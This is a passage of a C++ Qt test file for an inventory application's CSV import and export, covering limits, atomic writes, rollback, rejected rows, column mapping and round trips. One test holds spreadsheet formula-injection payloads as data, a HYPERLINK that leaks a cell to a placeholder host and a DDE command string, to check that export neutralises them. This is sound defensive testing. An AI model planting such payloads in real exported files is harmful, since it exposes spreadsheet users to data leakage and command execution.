    QCOMPARE(file.column(QStringLiteral("SELECT Model FROM Machines ORDER BY ID_Machine")),
             (QStringList{"first", "second"}));
}

void TestTransfer::aHeadingWiderThanAnyTableIsRefused()
{
    TempDatabase file;
    // 399999 commas give 400000 fields on the heading line, which is refused before any row is
    // read.
    QByteArray csv = "MachineName" + QByteArray(399999, ',') + "\nws-01\n";
    const Transfer::Plan plan = Transfer::preview(
        file.db(), {source(QStringLiteral("machines"), csv, QStringLiteral("wide.csv"))}, Existing::Skip);
    QVERIFY(!plan.outcome.ok());
    QCOMPARE(plan.outcome.message,
             QStringLiteral("wide.csv: the heading line has 400000 fields, more than any table has "
                            "columns (at most 2000)"));
    // As wide as a table may be, it is read, and the headings that name nothing are said so.
    csv = "MachineName";
    // 1 + 1999 headings make exactly 2000, the limit, which is accepted.
    for (int i = 1; i < 2000; ++i)
        csv += ",Extra " + QByteArray::number(i);
    // ws-01 and 1999 commas give the data row 2000 fields to match the heading.
    csv += "\nws-01" + QByteArray(1999, ',') + "\n";
    const Transfer::Plan wide = Transfer::preview(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Skip);
    QVERIFY2(wide.outcome.ok(), qPrintable(wide.outcome.message));
    // Only MachineName names a column; the 1999 extra headings are reported as unknown.
    QCOMPARE(wide.tables.constFirst().unknown.size(), 1999);
    QCOMPARE(wide.tables.constFirst().counts(), QStringLiteral("1 new, 0 updated, 0 skipped, 0 rejected"));
}

void TestTransfer::formulaCellsGoOutAsTextAndComeBackAsTheyWere()
{
    // Names a spreadsheet would run as formulas, one already starting with an apostrophe before a
    // formula sign, and one with an apostrophe before text.
    const QStringList names{QStringLiteral("=HYPERLINK(\"http://example.invalid/?x=\"&A1;\"click\")"),
                            QStringLiteral("+cmd|'/C calc'!A0"), QStringLiteral("@SUM(1+1)"),
                            QStringLiteral("'=already guarded"), QStringLiteral("'plain")};
    TempDatabase from;
    for (const QString& name : names)
        addMachine(from, {{"MachineName", name}, {"Model", "-5"}});
    const QByteArray csv = exported(from.db(), QStringLiteral("machines"));
    // On export, each formula is guarded and "'=already guarded" gets a second apostrophe.
    // "'plain" is written unchanged, and the model "-5" becomes "'-5".
    for (const QByteArray& cell : {QByteArray(",\"'=HYPERLINK("), QByteArray(",'+cmd|"), QByteArray(",'@SUM(1+1),"),
                                   QByteArray(",''=already guarded,"), QByteArray(",'plain,"), QByteArray(",'-5,")})
        QVERIFY2(csv.contains(cell), csv.constData());
    TempDatabase to;
    const Transfer::Imported imported =
        Transfer::import(to.db(), {source(QStringLiteral("machines"), csv)}, Existing::Skip, m_backups.path());
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    // Importing the export into a new inventory returns every name exactly as first stored.
    QCOMPARE(to.column(QStringLiteral("SELECT MachineName FROM Machines ORDER BY ID_Machine")), names);
    QCOMPARE(to.column(QStringLiteral("SELECT DISTINCT Model FROM Machines")), QStringList{"-5"});
}

void TestTransfer::aFileIsWrittenWholeOrNotAtAll()
{
    // A small file system lets a write run out of space.
    SmallDisk disk(64);
    if (!disk.ok())
        QSKIP("a small file system cannot be mounted here (it takes the root user)");
    // The existing file is about 40 KiB of data; the big write below is about 200 KiB.
    const QByteArray old = "MachineName\r\n" + QByteArray(40 * 1024, 'o') + "\r\n";
    QVERIFY(disk.put(QStringLiteral("exp.csv"), old));
    const QString path = QDir(disk.path()).filePath(QStringLiteral("exp.csv"));
    auto contents = [&path] {
        QFile file(path);
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    };
    // Far more than fits: the old file stays, and nothing else is left behind.
    const QByteArray big = "MachineName\r\n" + QByteArray(200 * 1024, 'n') + "\r\n";
    // The failure must be the same with and without a BOM.
    for (const bool bom : {false, true}) {
        const Outcome written = Transfer::writeCsvFile(path, big, bom, false);
        QCOMPARE(written.kind, Outcome::Kind::Failed);
        QCOMPARE(written.message, QStringLiteral("No space left on device"));
        // A write that does not fit leaves the old file byte for byte, and no other file in the
        // directory.
        QCOMPARE(contents(), old);
        QCOMPARE(QDir(disk.path()).entryList(QDir::Files), QStringList{"exp.csv"});
    }
    // What fits replaces it.
    const QByteArray small = "MachineName\r\nws-01\r\n";
    const Outcome written = Transfer::writeCsvFile(path, small, true, false);
    QCOMPARE(written.kind, Outcome::Kind::Done);
    QCOMPARE(written.message, QString());
    // With bom set, the file is the UTF-8 BOM followed by the bytes.
    QCOMPARE(contents(), Csv::utf8Bom() + small);
}

void TestTransfer::anInventoryIsNeverWrittenOver()
{
    TempDatabase file;
    addMachine(file);
    QFile inventory(file.path());
    QVERIFY(inventory.open(QIODevice::ReadOnly));
    const QByteArray before = inventory.readAll();
    inventory.close();
    // The target path is the inventory file itself.
    const Outcome written = Transfer::writeCsvFile(file.path(), "MachineName\r\nws-01\r\n", false, false);
    QCOMPARE(written.kind, Outcome::Kind::Refused);
    QCOMPARE(written.message, QStringLiteral("it is an inventory (an SQLite database), which is never written over"));
    QVERIFY(inventory.open(QIODevice::ReadOnly));
    // The refusal leaves the inventory's bytes untouched.
    QCOMPARE(inventory.readAll(), before);
}

void TestTransfer::dryRunWritesNothing()
{
    TempDatabase file;
    addMachine(file, {{"MachineName", "ws-01"}});
    // Sources are given with installations before the software it names.
    const QList<Transfer::Source> sources{
        source(QStringLiteral("machines"), "MachineName\nws-01\nws-02\n"),
        source(QStringLiteral("installations"), "MachineName,Product,Version\nws-02,Editor,1\nws-09,Editor,1\n"),
        source(QStringLiteral("software"), "Product,Version,Seats\nEditor,1,3\n"),
    };
    const Transfer::Plan plan = Transfer::preview(file.db(), sources, Existing::Skip);
    QVERIFY2(plan.outcome.ok(), qPrintable(plan.outcome.message));
    // Files are planned in the order that lets later ones name what earlier ones add.
    QCOMPARE(plan.tables.size(), 3);
    // Machines come first: ws-01 exists, so it is skipped, and ws-02 is new.
    QCOMPARE(plan.tables.at(0).counts(), QStringLiteral("1 new, 0 updated, 1 skipped, 0 rejected"));
    // Software is planned before installations, though its file came later.
    QCOMPARE(plan.tables.at(1).table, QStringLiteral("software"));
    QCOMPARE(plan.tables.at(2).counts(), QStringLiteral("1 new, 0 updated, 0 skipped, 1 rejected"));
    QCOMPARE(plan.tables.at(2).rejected.constFirst().line, 3);
    QCOMPARE(plan.tables.at(2).rejected.constFirst().reason, QStringLiteral("no machine is named \"ws-09\""));
    QCOMPARE(file.count(QStringLiteral("Machines")), 1);
    QCOMPARE(file.count(QStringLiteral("Software")), 0);
    // A preview writes nothing and leaves no transaction open.
    QVERIFY(!file.db().inTransaction());
}

void TestTransfer::aFailedWriteLeavesEverythingAsItWas()
{
    TempDatabase file;
    addMachine(file, {{"MachineName", "before"}});
    // A constraint only the write meets: the plan passes, the third row fails inside the transaction.
    file.exec(QStringLiteral("CREATE TRIGGER refuse BEFORE INSERT ON Machines WHEN NEW.MachineName = 'bad' "
                             "BEGIN SELECT RAISE(ABORT, 'refused by the test'); END"));
    const QByteArray csv = "MachineName\nfirst\nsecond\nbad\nlast\n";
    const Transfer::Imported imported = Transfer::import(
        file.db(), {source(QStringLiteral("machines"), csv, QStringLiteral("m.csv"))}, Existing::Add, m_backups.path());
    QCOMPARE(imported.outcome.kind, Outcome::Kind::Failed);
    QVERIFY(imported.outcome.code != 0); // the store's code for the aborted insert
    // The message names the source and the line of the row that failed, followed by the store's
    // own reason.
    QCOMPARE(imported.outcome.message, QStringLiteral("m.csv, line 4: refused by the test"));
    // "first" and "second" were inserted before "bad" in the same transaction and are rolled back
    // with it.
    QCOMPARE(file.column(QStringLiteral("SELECT MachineName FROM Machines")), QStringList{"before"});
    QVERIFY(!file.db().inTransaction());
    // The backup was made before anything was written.
    QVERIFY(imported.backup.endsWith(QLatin1String("-auto.sqlite")));
    Database backup;
    backup.setFile(imported.backup);
    // The backup opens as an inventory and holds the one machine stored before the import.
    QVERIFY(backup.createOrOpen());
    auto rows = backup.select(QStringLiteral("SELECT count(*) FROM Machines"));
    QCOMPARE(rows->fieldAt(1), QStringLiteral("1"));
}

void TestTransfer::installationsTakeASeatAndNameWhatExists()
{
    TempDatabase file;
    addMachine(file, {{"MachineName", "ws-01"}});
    addMachine(file, {{"MachineName", "twin"}});
    addMachine(file, {{"MachineName", "twin"}});
    addSoftware(file, {{"Product", "Editor"}, {"Version", "2"}, {"Seats", "3"}, {"SeatsAvailable", "3"}});
    // "Machine Name" and "Software Name" are matched to MachineName and Product.
    const QByteArray csv = "Machine Name,Software Name,Version\n"
                           "ws-01,Editor,2\n"
                           "ws-new,Editor,2\n" // a machine of the same run
                           "ws-01,Editor,2\n"  // there already: skipped
                           "twin,Editor,2\n"
                           "ws-01,Editor,3\n"
                           "ws-new,Fresh,1\n"; // a product of the same run, with only Seats
    // Installations comes first, yet it can still name the machine and product the later files
    // add.
    const QList<Transfer::Source> sources{
        source(QStringLiteral("installations"), csv, QStringLiteral("i.csv")),
        source(QStringLiteral("machines"), "MachineName\nws-new\n"),
        source(QStringLiteral("software"), "Product,Version,Seats\nFresh,1,10\n"),
    };
    const Transfer::Plan plan = Transfer::preview(file.db(), sources, Existing::Skip);
    QVERIFY2(plan.outcome.ok(), qPrintable(plan.outcome.message));
    const Transfer::TablePlan& installations = plan.tables.last();
    QCOMPARE(installations.counts(), QStringLiteral("3 new, 0 updated, 1 skipped, 2 rejected"));
    QCOMPARE(installations.rejected.at(0).line, 5);
    QCOMPARE(installations.rejected.at(0).reason, QStringLiteral("2 machines are named \"twin\""));
    QCOMPARE(installations.rejected.at(1).line, 6);
    QCOMPARE(installations.rejected.at(1).reason, QStringLiteral("no product \"Editor\" of version \"3\""));

    QByteArray good = csv;
    // With the two rejected lines removed, nothing stops the import.
    good.replace("twin,Editor,2\n", "").replace("ws-01,Editor,3\n", "");
    QList<Transfer::Source> goodSources = sources;
    goodSources[0].bytes = good;
    const Transfer::Imported imported = Transfer::import(file.db(), goodSources, Existing::Skip, m_backups.path());
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    QCOMPARE(file.column(QStringLiteral("SELECT m.MachineName || '|' || ms.SoftwareProduct FROM MachineSoftware ms "
                                        "JOIN Machines m USING (ID_Machine) ORDER BY ms.ID_MachineSoftware")),
             (QStringList{"ws-01|Editor", "ws-new|Editor", "ws-new|Fresh"}));
    // One seat each, as a drop takes it; a new product starts with all its seats free.
    QCOMPARE(file.column(QStringLiteral("SELECT Product || '|' || SeatsAvailable FROM Software ORDER BY ID_Software")),
             (QStringList{"Editor|1", "Fresh|9"}));
}

void TestTransfer::machineUsersFindPeopleByUserNameOrName()
{
    TempDatabase file;
    const QString machine = addMachine(file, {{"MachineName", "ws-01"}});
    addPerson(file, {{"UserName", "ada"}, {"FirstName", "Ada"}, {"LastName", "Lovelace"}});
    // A person with no UserName can be found only by first and last name.
    addPerson(file, {{"UserName", ""}, {"FirstName", "No"}, {"LastName", "Login"}});
    // A filled UserName finds a person by it. An empty one uses the first and last name instead.
    const QByteArray csv = "MachineName,UserName,FirstName,LastName\n"
                           "ws-01,ada,,\n"
                           "ws-01,,No,Login\n"
                           "ws-01,ghost,,\n"
                           "ws-01,,Nobody,Here\n";
    const Transfer::Plan plan =
        Transfer::preview(file.db(), {source(QStringLiteral("machine-users"), csv)}, Existing::Skip);
    QCOMPARE(plan.tables.constFirst().counts(), QStringLiteral("2 new, 0 updated, 0 skipped, 2 rejected"));
    // Rejected rows are listed in file order.
    QCOMPARE(plan.tables.constFirst().rejected.at(0).reason, QStringLiteral("no person has the UserName \"ghost\""));
    QCOMPARE(plan.tables.constFirst().rejected.at(1).reason, QStringLiteral("no person is named \"Nobody Here\""));

    // The second row repeats the first, so under Skip it is skipped.
    const Transfer::Imported imported = Transfer::import(
        file.db(), {source(QStringLiteral("machine-users"), "MachineName,UserName\nws-01,ada\nws-01,ada\n")},
        Existing::Skip, m_backups.path());
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    QCOMPARE(imported.plan.tables.constFirst().counts(), QStringLiteral("1 new, 0 updated, 1 skipped, 0 rejected"));
    // ada was the first person added, so her key is 1.
    QCOMPARE(file.column(QStringLiteral("SELECT ID_Machine || '|' || ID_People FROM MachinePeople")),
             QStringList{machine + QStringLiteral("|1")});
}

void TestTransfer::cancelledImportWritesNothing()
{
    TempDatabase file;
    QByteArray csv = "MachineName\n";
    // 3000 rows, plus the heading.
    for (int i = 0; i < 3000; ++i)
        csv += "ws-" + QByteArray::number(i) + "\n";
    qint64 seenTotal = 0;
    const Transfer::Imported imported =
        Transfer::import(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Skip, m_backups.path(),
                         [&seenTotal](qint64 done, qint64 total) {
                             seenTotal = total;
                             return done < 2000;
                         });
    QVERIFY(!imported.outcome.ok());
    QCOMPARE(imported.outcome.kind, Outcome::Kind::Cancelled);
    // The total counts data rows only, not the heading.
    QCOMPARE(seenTotal, 3000);
    QCOMPARE(file.count(QStringLiteral("Machines")), 0);
    // A cancelled import leaves no backup path in its result.
    QVERIFY(imported.backup.isEmpty());
}

void TestTransfer::chosenColumns_data()
{
    // An empty entry means ignore that heading.
    QTest::addColumn<QStringList>("columns"); // per heading of "Host,Serial Number,Model,ID,Colour"
    QTest::addColumn<QString>("outcome");     // the refusal, or empty
    QTest::addColumn<QStringList>("mapping");
    QTest::addColumn<QStringList>("stored");

    // By name: Host and Colour name no column; the Serial Number and Model do.
    const QStringList byName{"\"Host\" is ignored", "\"Serial Number\" -> SerialNumber", "\"Model\" -> Model",
                             "\"ID\" is the key ID_Machine, which the inventory gives", "\"Colour\" is ignored"};
    // The chosen columns here are the ones headingsOf offers, so Host is stored nowhere and
    // MachineName stays empty.
    QTest::newRow("chosen as the names match")
        << QStringList{"", "SerialNumber", "Model", "", ""} << "" << byName << QStringList{"|SN1|M1|"};
    // A heading that matches no name can still be mapped to a column.
    QTest::newRow("a heading that names nothing fills a column")
        << QStringList{"MachineName", "SerialNumber", "Model", "", "Notes"} << ""
        << QStringList{"\"Host\" -> MachineName", "\"Serial Number\" -> SerialNumber", "\"Model\" -> Model",
                       "\"ID\" is the key ID_Machine, which the inventory gives", "\"Colour\" -> Notes"}
        << QStringList{"ws-01|SN1|M1|blue"};
    // A heading that names a column can still be ignored; Model stays empty.
    QTest::newRow("a heading that names a column is ignored")
        << QStringList{"MachineName", "SerialNumber", "", "", ""} << ""
        << QStringList{"\"Host\" -> MachineName", "\"Serial Number\" -> SerialNumber", "\"Model\" is ignored",
                       "\"ID\" is the key ID_Machine, which the inventory gives", "\"Colour\" is ignored"}
        << QStringList{"ws-01|SN1||"};
    // Host's "ws-01" goes to Model, Serial Number's "SN1" to Notes, and Model's "M1" to
    // MachineName, giving "M1||ws-01|SN1".
    QTest::newRow("headings swapped") << QStringList{"Model", "Notes", "MachineName", "", ""} << ""
                                      << QStringList{"\"Host\" -> Model", "\"Serial Number\" -> Notes",
                                                     "\"Model\" -> MachineName",
                                                     "\"ID\" is the key ID_Machine, which the inventory gives",
                                                     "\"Colour\" is ignored"}
                                      << QStringList{"M1||ws-01|SN1"};
    // Two headings mapped to one column refuse the file, and the message names both.
    QTest::newRow("two headings for one column")
        << QStringList{"MachineName", "SerialNumber", "MachineName", "", ""}
        << "in.csv: the headings \"Host\" and \"Model\" are both mapped to MachineName; map one of them to "
           "another column or to Ignore."
        << QStringList{} << QStringList{};
    QTest::newRow("all ignored") << QStringList{"", "", "", "", ""}
                                 << "in.csv: none of the headings is mapped to a column of machines" << QStringList{}
                                 << QStringList{};
    // The key cannot be chosen as a column to fill.
    QTest::newRow("the key is not a column to fill")
        << QStringList{"MachineName", "", "", "ID_Machine", ""} << "in.csv: machines has no column ID_Machine to fill"
        << QStringList{} << QStringList{};
    // The number of chosen columns must equal the number of headings.
    QTest::newRow("fewer choices than headings")
        << QStringList{"MachineName"} << "in.csv: 1 columns are chosen for 5 headings" << QStringList{}
        << QStringList{};
}

void TestTransfer::chosenColumns()
{
    QFETCH(QStringList, columns);
    QFETCH(QString, outcome);
    QFETCH(QStringList, mapping);
    QFETCH(QStringList, stored);
    TempDatabase file;
    Transfer::Source in = source(QStringLiteral("machines"),
                                 "Host,Serial Number,Model,ID,Colour\nws-01,SN1,M1,7,blue\n", QStringLiteral("in.csv"));
    // What the windows offer before anything is chosen: the columns the names match.
    const Transfer::Headings headings = Transfer::headingsOf(in);
    QVERIFY(headings.outcome.ok());
    QCOMPARE(headings.headings, (QStringList{"Host", "Serial Number", "Model", "ID", "Colour"}));
    // ID gets no proposal, though the planner treats it as the key.
    QCOMPARE(headings.columns, (QStringList{"", "SerialNumber", "Model", "", ""}));

    // The windows' choices replace matching by name for this source.
    in.columns = columns;
    const Transfer::Plan plan = Transfer::preview(file.db(), {in}, Existing::Skip);
    // Preview and import are run on the same source; a refusal must be identical from both.
    const Transfer::Imported imported = Transfer::import(file.db(), {in}, Existing::Skip, m_backups.path());
    if (!outcome.isEmpty()) {
        QCOMPARE(plan.outcome.kind, Outcome::Kind::Refused);
        QCOMPARE(plan.outcome.message, outcome);
        QCOMPARE(imported.outcome.message, outcome);
        QCOMPARE(file.count(QStringLiteral("Machines")), 0);
        return;
    }
    QVERIFY2(plan.outcome.ok(), qPrintable(plan.outcome.message));
    QCOMPARE(plan.tables.constFirst().mappingLines(), mapping);
    QCOMPARE(plan.tables.constFirst().counts(), QStringLiteral("1 new, 0 updated, 0 skipped, 0 rejected"));
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    QCOMPARE(file.column(QStringLiteral("SELECT ifnull(MachineName, '') || '|' || ifnull(SerialNumber, '') || '|' || "
                                        "ifnull(Model, '') || '|' || ifnull(Notes, '') FROM Machines")),
             stored);
}

void TestTransfer::skippedRejectedRows_data()
{
    QTest::addColumn<QString>("table");
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<bool>("skip");
    QTest::addColumn<QString>("refused"); // empty when imported
    QTest::addColumn<QStringList>("rejected");
    QTest::addColumn<QStringList>("rows");

    const QByteArray people = "UserName,AdminPrivs,Notes\r\n"
                              "ann,yes,\"two\r\nlines\"\r\n" // lines 2-3
                              "bob,maybe,\r\n"               // line 4
                              "cy,no\r\n"                    // line 5, one field short
                              "zoe,,again\r\n"               // there already: skipped
                              "di,TRUE,x,surplus\r\n"        // line 7
                              "eve,0,\r\n";
    const QStringList peopleRejected{"4: AdminPrivs must be True or False, not \"maybe\"",
                                     "5: line 5 has 2 fields, the heading has 3",
                                     "7: line 7 has 4 fields, the heading has 3"};
    // With rejects left out, the good rows land. zoe is skipped and keeps her Notes "kept".
    QTest::newRow("people, rejected rows skipped")
        << "people" << people << true << "" << peopleRejected
        << QStringList{"zoe|False|kept", "ann|True|two\r\nlines", "eve|False|"};
    QTest::newRow("people, rejected rows stop the import")
        << "people" << people << false << "3 rows were rejected, so nothing was imported." << peopleRejected
        << QStringList{"zoe|False|kept"};
    const QByteArray bad = "UserName,AdminPrivs\nbob,maybe\ncy,perhaps\n";
    // Even when rejects are left out, an import with nothing left to store is refused.
    QTest::newRow("every row rejected") << "people" << bad << true
                                        << "All 2 rows were rejected, so nothing was imported."
                                        << QStringList{"2: AdminPrivs must be True or False, not \"maybe\"",
                                                       "3: AdminPrivs must be True or False, not \"perhaps\""}
                                        << QStringList{"zoe|False|kept"};
    QTest::newRow("nothing rejected") << "people" << QByteArray("UserName\nann\n") << true << "" << QStringList{}
                                      << QStringList{"zoe|False|kept", "ann||"};
    // A rejected installation takes no seat.
    QTest::newRow("installations, rejected rows skipped")
        << "installations"
        << QByteArray("MachineName,Product,Version\nws-01,Editor,2\nws-09,Editor,2\nws-01,Editor,3\n") << true << ""
        << QStringList{"3: no machine is named \"ws-09\"", "4: no product \"Editor\" of version \"3\""}
        << QStringList{"ws-01|Editor|4"};
}

void TestTransfer::skippedRejectedRows()
{
    QFETCH(QString, table);
    QFETCH(QByteArray, csv);
    QFETCH(bool, skip);
    QFETCH(QString, refused);
    QFETCH(QStringList, rejected);
    QFETCH(QStringList, rows);
    TempDatabase file;
    addPerson(file, {{"UserName", "zoe"}, {"AdminPrivs", "False"}, {"Notes", "kept"}});
    addMachine(file, {{"MachineName", "ws-01"}});
    addSoftware(file, {{"Product", "Editor"}, {"Version", "2"}, {"Seats", "5"}, {"SeatsAvailable", "5"}});
    // {} passes no progress callback.
    const Transfer::Imported imported =
        Transfer::import(file.db(), {source(table, csv)}, Existing::Skip, m_backups.path(), {},
                         skip ? Transfer::Rejects::AreLeftOut : Transfer::Rejects::StopTheImport);
    QStringList said;
    // Each rejected row as "line: reason".
    for (const Transfer::Rejected& row : imported.plan.tables.constFirst().rejected)
        said.append(QStringLiteral("%1: %2").arg(row.line).arg(row.reason));
    QCOMPARE(said, rejected);
    const QList<Backups::Backup> backups = Backups::list(file.path(), m_backups.path());
    // A backup exists only when something was imported.
    if (refused.isEmpty()) {
        QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
        // Backed up first, as every import is.
        QCOMPARE(backups.size(), 1);
        QCOMPARE(imported.backup, backups.constFirst().path);
    } else {
        QCOMPARE(imported.outcome.kind, Outcome::Kind::Refused);
        QCOMPARE(imported.outcome.message, refused);
        QVERIFY(backups.isEmpty());
    }
    QCOMPARE(
        file.column(table == QLatin1String("people")
                        ? QStringLiteral("SELECT UserName || '|' || ifnull(AdminPrivs, '') || '|' || ifnull(Notes, '') "
                                         "FROM People ORDER BY ID_People")
                        : QStringLiteral("SELECT m.MachineName || '|' || s.Product || '|' || s.SeatsAvailable "
                                         "FROM MachineSoftware JOIN Machines m USING (ID_Machine) "
                                         "JOIN Software s USING (ID_Software)")),
        rows);
    // Every outcome leaves no transaction open.
    QVERIFY(!file.db().inTransaction());
}

void TestTransfer::rejectedRowsAreSavedAsTheFileHasThem_data()
{
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QByteArray>("rejected");
    QTest::addColumn<QByteArray>("from"); // what corrects the rejected rows
    QTest::addColumn<QByteArray>("to");
    QTest::addColumn<QStringList>("people"); // afterwards

    // Semicolons, quotes, a line end inside quotes, a last row without a line end, blank lines between.
    const QByteArray heading = "\xEF\xBB\xBF\"User Name\";AdminPrivs;Notes\r\n";
    const QByteArray bad1 = "\"bob\";maybe;\"say \"\"hi\"\"\r\nthere\"\r\n";
    const QByteArray bad2 = "cy;perhaps;'=1\n";
    const QByteArray bad3 = "di;True";
    QTest::newRow("UTF-8 with a byte-order mark")
        << heading + "ann;yes;\"a;b\"\r\n" + bad1 + "\r\n" + bad2 + "eve;no;\n\n" + bad3 << heading + bad1 + bad2 + bad3
        << QByteArray("maybe") << QByteArray("no")
        << QStringList{"ann|True|a;b", "eve|False|", "bob|False|say \"hi\"\r\nthere", "cy|False|=1", "di|True|"};
    const QByteArray text = QStringLiteral("UserName,AdminPrivs\nzoë,wahr\nann,yes\nbjörn,falsch\n").toUtf8();
    // In UTF-16LE, "wahr" and "falsch" are rejected and "ann,yes" is accepted. The saved rows stay
    // UTF-16LE with the heading.
    QTest::newRow("UTF-16") << utf16(QString::fromUtf8(text), QStringConverter::Utf16LE)
                            << utf16(QStringLiteral("UserName,AdminPrivs\nzoë,wahr\nbjörn,falsch\n"),
                                     QStringConverter::Utf16LE)
                            << QByteArray() << QByteArray()
                            << QStringList{"ann|True|", QStringLiteral("zoë|True|"), QStringLiteral("björn|False|")};
}

void TestTransfer::rejectedRowsAreSavedAsTheFileHasThem()
{
    QFETCH(QByteArray, csv);
    QFETCH(QByteArray, rejected);
    QFETCH(QByteArray, from);
    QFETCH(QByteArray, to);
    QFETCH(QStringList, people);
    TempDatabase file;
    const QList<Transfer::Source> sources{source(QStringLiteral("people"), csv)};
    const Transfer::Imported imported =
        Transfer::import(file.db(), sources, Existing::Skip, m_backups.path(), {}, Transfer::Rejects::AreLeftOut);
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    const Transfer::TablePlan& plan = imported.plan.tables.constFirst();
    // The plan records which source it came from, by index in the list.
    QCOMPARE(plan.source, 0);
    const QByteArray saved = Transfer::rejectedRows(sources.constFirst(), plan);
    QCOMPARE(saved, rejected);
    const int before = file.count(QStringLiteral("People"));

    // Corrected, the saved rows import the rest.
    QByteArray corrected = saved;
    if (from.isEmpty()) {
        // The UTF-16 rows are decoded, the rejected flag words are replaced with True and False,
        // and the text is encoded back.
        QString decoded = QStringDecoder(QStringConverter::Utf16LE).decode(saved);
        decoded.replace(QStringLiteral("wahr"), QStringLiteral("True")).replace(QStringLiteral("falsch"), "False");
        corrected = utf16(decoded, QStringConverter::Utf16LE);
    } else {
        // Makes each saved row valid: both flags become "no", and "di;True" gets its missing Notes
        // field.
        corrected.replace(from, to).replace("perhaps", "no").replace("di;True", "di;True;");
    }
    const Transfer::Imported again =
        Transfer::import(file.db(), {source(QStringLiteral("people"), corrected)}, Existing::Skip, m_backups.path());
    QVERIFY2(again.outcome.ok(), qPrintable(again.outcome.message + again.plan.summary().join('\n')));
    // Every corrected row lands: 3 more people in the first case and 2 in the second.
    QCOMPARE(file.count(QStringLiteral("People")), before + plan.rejected.size());
    QCOMPARE(again.plan.rejected(), 0);
    // The import removes the apostrophe guard, so "'=1" is stored as "=1".
    QCOMPARE(file.column(QStringLiteral("SELECT UserName || '|' || AdminPrivs || '|' || ifnull(Notes, '') FROM People "
                                        "ORDER BY ID_People")),
             people);
    // Nothing to save when nothing was rejected.
    QCOMPARE(Transfer::rejectedRows(sources.constFirst(), again.plan.tables.constFirst()), QByteArray());
}

void TestTransfer::roundTripOfEveryTable_data()
{
    QTest::addColumn<bool>("bom");
    // Both settings must give the same inventory.
    QTest::newRow("as the command line writes") << false;
    QTest::newRow("as the application writes") << true;
}

void TestTransfer::roundTripOfEveryTable()
{
    QFETCH(bool, bom);
    // Holds a quote, a comma, CRLF, LF, a semicolon, non-ASCII text and a trailing tab, to be
    // carried through every text column.
    const QString notes = QStringLiteral("He said \"fine\", then left.\r\nSecond line\nThird; ça va? 東京\t");
    TempDatabase from;
    // A name with a comma and quotes, surrounding spaces in RAM, and notes of only a line end must
    // all come back unchanged.
    const QString m1 = addMachine(from, {{"MachineName", "ws, \"one\""},
                                         {"SerialNumber", "SN-1"},
                                         {"Notes", notes},
                                         {"AdminPassword", "fake-pw\"1"},
                                         {"AdminNotes", "\n"},
                                         {"RAM", " 8 GB "}});
    const QString m2 = addMachine(from, {{"MachineName", QStringLiteral("Zoë's Mac")}, {"Location", "Attic"}});
    const QString p1 = addPerson(from, {{"FirstName", QStringLiteral("Zoë")},
                                        {"LastName", "O'Brien, Jr."},
                                        {"UserName", "zoe"},
                                        {"Password", "fake,pw"},
                                        {"AdminPrivs", "True"},
                                        {"Notes", notes}});
    const QString p2 = addPerson(from, {{"FirstName", "No"}, {"LastName", "Login"}, {"AdminPrivs", "False"}});
    const QString s1 = addSoftware(
        from,
        {{"Product", "Editor \"Pro\""}, {"Version", "2,1"}, {"Seats", "5"}, {"SeatsAvailable", "3"}, {"Notes", notes}});
    // Empty Version and Seats must come back empty as well.
    const QString s2 = addSoftware(from, {{"Product", QStringLiteral("Übersetzer")}, {"Version", ""}, {"Seats", ""}});
    // Every pairing of machine with person, and of machine with product, goes through the link
    // tables.
    for (const auto& [machine, person] : {std::pair{m1, p1}, {m2, p1}, {m2, p2}})
        from.addRow(QStringLiteral("MachinePeople"), {{"ID_Machine", machine}, {"ID_People", person}});
    for (const auto& [machine, product] : {std::pair{m1, s1}, {m2, s1}, {m2, s2}})
        from.addRow(QStringLiteral("MachineSoftware"), {{"ID_Machine", machine}, {"ID_Software", product}});
    from.addRow(QStringLiteral("MachineLocations"), {{"Location", "Attic"}});
    from.addRow(QStringLiteral("MachineLocations"), {{"Location", QStringLiteral("Büro \"2\", Etage 3")}});
    from.addRow(QStringLiteral("MachineFunctions"), {{"Function", "Server\nand more"}});

    QList<Transfer::Source> sources;
    QHash<QString, QByteArray> before;
    // Every table is exported and then imported together into one new inventory, optionally with a
    // BOM in front.
    for (const QString& table : Transfer::tableNames(true)) {
        before.insert(table, exported(from.db(), table));
        sources.append(source(table, bom ? Csv::utf8Bom() + before.value(table) : before.value(table)));
    }
    TempDatabase to;
    const Transfer::Imported imported = Transfer::import(to.db(), sources, Existing::Skip, m_backups.path());
    QVERIFY2(imported.outcome.ok(),
             qPrintable(imported.outcome.message + imported.plan.summary().join(QLatin1Char('\n'))));
    // Each table's re-export, keys included, must match the first export exactly.
    for (const QString& table : Transfer::tableNames(true))
        QCOMPARE(QString::fromUtf8(exported(to.db(), table)), QString::fromUtf8(before.value(table)));
}

// These tests need no widgets, so a QCoreApplication is used.
QUORVANE_CORE_TEST_MAIN(TestTransfer, QCoreApplication)
#include "tst_transfer.moc"
